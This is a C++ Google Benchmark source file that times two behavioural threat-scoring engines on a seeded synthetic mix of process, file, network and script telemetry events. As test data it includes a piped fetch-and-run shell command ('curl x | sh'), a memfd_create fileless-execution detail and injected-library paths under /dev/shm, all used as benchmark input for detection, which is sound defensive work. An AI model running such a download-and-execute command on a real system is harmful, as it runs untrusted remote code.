// Throughput of the two scoring engines on a synthetic telemetry mix: 5000
// processes, every category and severity, receivers connected to every signal.
#include "behavioralscoringengine.h"
#include "scoringengine.h"

#include <QCoreApplication>
#include <QDateTime>

#include <benchmark/benchmark.h>

#include <random>
#include <vector>

namespace {

// Pids span 1000 to 5999. The 2^20 events are replayed in a cycle by runEngines.
constexpr int kProcesses = 5000;
constexpr int kEvents = 1 << 20;

// Rough shares of a busy host's telemetry; the tail of rare, heavy categories
// is what drives chains and mitigations.
struct Share
{
    EventCategory category;
    int weight;
};
// The weights sum to 97 and discrete_distribution normalises them; ImageLoad, for example, gets
// 24/97, about 25%. The last entry is a category given by its number.
constexpr Share kMix[] = {
    { EventCategory::ProcessCreate, 14 },
    { EventCategory::ProcessExit, 10 },
    { EventCategory::ImageLoad, 24 },
    { EventCategory::FileDrop, 8 },
    { EventCategory::FileModify, 8 },
    { EventCategory::RegistryModify, 1 },
    { EventCategory::NetworkConnect, 15 },
    { EventCategory::MemoryAllocate, 4 },
    { EventCategory::MemoryWrite, 2 },
    { EventCategory::RemoteThread, 1 },
    { EventCategory::ScriptPayload, 5 },
    { EventCategory::PersistenceInstall, 2 },
    { EventCategory::AntiDebug, 2 },
    { static_cast<EventCategory>(40), 1 },
};

// Built once as a function-local static. The fixed seed gives the same mix on each run with a
// given standard library.
const std::vector<BehaviorEvent> &eventMix()
{
    static const std::vector<BehaviorEvent> events = [] {
        std::mt19937 rng(20240611);
        std::vector<int> weights;
        for (const Share &s : kMix)
            weights.push_back(s.weight);
        std::discrete_distribution<int> pickCategory(weights.begin(), weights.end());
        std::uniform_int_distribution<int> pickPid(1000, 1000 + kProcesses - 1);
        std::uniform_int_distribution<int> pickSeverity(0, 4);
        // A general 0-99 draw, used both for percentage choices and, through modulo, for list
        // indices.
        std::uniform_int_distribution<int> pick(0, 99);

        const QStringList images = { "/usr/bin/bash", "/usr/bin/python3", "/usr/sbin/sshd",
            "/tmp/run.sh", "/dev/shm/a.py", "/memfd:stage (deleted)", "/proc/self/fd/3",
            "/opt/app/bin/server" };
        const QStringList addresses = { "93.184.216.34:443", "10.0.0.12:22", "127.0.0.1:8080",
            "203.0.113.9:443", "255.1.2.3:80", "[2001:db8::1]:443", "192.168.1.20:53", "" };
        QStringList libraries;
        for (int i = 0; i < 40; ++i)
            libraries << QStringLiteral("/usr/lib/x86_64-linux-gnu/lib%1.so.1").arg(i);
        for (int i = 0; i < 4; ++i)
            libraries << QStringLiteral("/dev/shm/inject%1.so").arg(i);

        std::vector<BehaviorEvent> out;
        out.reserve(kEvents);
        qint64 ts = QDateTime::currentMSecsSinceEpoch();
        for (int i = 0; i < kEvents; ++i) {
            BehaviorEvent e;
            e.category = kMix[pickCategory(rng)].category;
            e.severity = static_cast<EventSeverity>(pickSeverity(rng));
            e.pid = pickPid(rng);
            // Timestamps never decrease; each event advances the clock by 0-2 ms.
            e.timestampMs = (ts += pick(rng) % 3);
            // The image normally follows the pid: pid 1003 gets images[1003 % 8], "/tmp/run.sh".
            // In 10% of events an offset of 0-99 is added, so a process sometimes reports another
            // image.
            e.image = images[(e.pid + (pick(rng) < 10 ? pick(rng) : 0)) % images.size()];
            switch (e.category) {
            case EventCategory::ImageLoad:
                // With 44 libraries, pick % 44 hits indices 0-11 three times in 100 and the rest
                // twice. Each of the four /dev/shm libraries (indices 40-43) is therefore chosen
                // 2% of the time.
                e.path = libraries[pick(rng) % libraries.size()];
                break;
            case EventCategory::NetworkConnect:
                e.address = addresses[pick(rng) % addresses.size()];
                break;
            case EventCategory::ScriptPayload:
                // 30% of script payloads carry a memfd_create detail; the rest carry a piped shell
                // command.
                e.detail = pick(rng) < 30 ? QStringLiteral("memfd_create(\"x\", MFD_CLOEXEC)")
                                          : QStringLiteral("bash -c 'curl x | sh'");
                break;
            case EventCategory::FileDrop:
            case EventCategory::FileModify:
                e.path = QStringLiteral("/tmp/drop-%1").arg(pick(rng));
                break;
            default:
                break;
            }
            out.push_back(e);
        }
        return out;
    }();
    return events;
}

// Counts every emission of the connected signals from both engines. It runs directly on emission
// because emitter and context share the one thread.
struct Receivers
{
    long long emitted = 0;
    void attach(BehavioralScoringEngine &engine)
    {
        QObject::connect(
            &engine, &BehavioralScoringEngine::threatEscalated, &engine, [this] { ++emitted; });
        QObject::connect(
            &engine, &BehavioralScoringEngine::chainDetected, &engine, [this] { ++emitted; });
        QObject::connect(
            &engine, &BehavioralScoringEngine::mitigationRequested, &engine, [this] { ++emitted; });
    }
    void attach(ScoringEngine &engine)
    {
        QObject::connect(
            &engine, &ScoringEngine::mitigationRequested, &engine, [this] { ++emitted; });
    }
};

// Both engines are always built and attached, so setup is the same for each variant; the template
// flags only choose which engines receive each event. Google Benchmark may call this several times
// to size the run, and each call starts with fresh engines.
template<bool Behavioral, bool Heuristic> void runEngines(benchmark::State &state)
{
    const std::vector<BehaviorEvent> &events = eventMix();
    BehavioralScoringEngine behavioral;
    ScoringEngine heuristic;
    Receivers receivers;
    receivers.attach(behavioral);
    receivers.attach(heuristic);

    std::size_t i = 0;
    // Summing the results of ingest keeps those calls from being discarded as unused;
    // DoNotOptimize then consumes the sum.
    double sink = 0;
    for (auto _ : state) {
        const BehaviorEvent &e = events[i];
        if (Behavioral)
            sink += behavioral.ingest(e);
        if (Heuristic)
            sink += heuristic.ingest(e);
        // Wrapping replays the mix after 2^20 iterations. Later passes reach engines that still
        // hold state from earlier passes.
        if (++i == events.size())
            i = 0;
    }
    benchmark::DoNotOptimize(sink);
    // One event per iteration, so items per second reads as events per second for the chosen
    // engines.
    state.SetItemsProcessed(state.iterations());
    state.counters["emitted"] = double(receivers.emitted);
}

} // namespace

BENCHMARK_TEMPLATE(runEngines, true, false)->Name("BehavioralScoringEngine");
BENCHMARK_TEMPLATE(runEngines, false, true)->Name("ScoringEngine");
BENCHMARK_TEMPLATE(runEngines, true, true)->Name("BothEngines");

int main(int argc, char **argv)
{
    QCoreApplication app(argc, argv);
    eventMix(); // build outside the timed runs
    benchmark::Initialize(&argc, argv);
    if (benchmark::ReportUnrecognizedArguments(argc, argv))
        return 1;
    benchmark::RunSpecifiedBenchmarks();
    benchmark::Shutdown();
    return 0;
}
